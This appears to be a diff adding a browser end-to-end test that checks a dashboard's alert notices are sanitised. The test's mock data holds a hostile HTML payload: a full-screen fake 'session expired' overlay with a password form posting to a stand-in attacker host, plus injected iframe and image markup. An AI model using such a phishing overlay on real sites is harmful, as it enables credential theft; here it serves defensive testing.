@@ -56,3 +56,26 @@ road(
     await expect(page.getByRole('checkbox')).toHaveCount(3);
   },
 );
+
+road('a hostile notice covers nothing and asks for nothing', async ({ page, backEnd }) => {
+  const body =
+    '<div style="position: fixed; inset: 0; z-index: 9999; background: white">Votre session a expiré' +
+    '<form action="https://thief.example"><input type="password"></form><svg><a href="/"></a><iframe></svg>' +
+    '<img alt="" src="/public/sso/sso-10000001"></div>';
+  await backEnd.turn({
+    failures: [
+      {
+        method: 'GET',
+        path: '/api/alertes/acquittables',
+        status: 200,
+        body: [{ id: 'AQ-9', code: 'X', title: 'Avis', body }],
+      },
+    ],
+  });
+  await backEnd.signIn(LEA);
+  await page.goto('/#/dashboard');
+  await page.getByRole('checkbox').check();
+  await expect(page.getByText('Votre session a expiré')).toBeAttached();
+  await expect(page.locator('input[type=password]')).toHaveCount(0);
+  expect(await (await page.request.get('/api/session')).json()).toMatchObject({ login: LEA });
+});
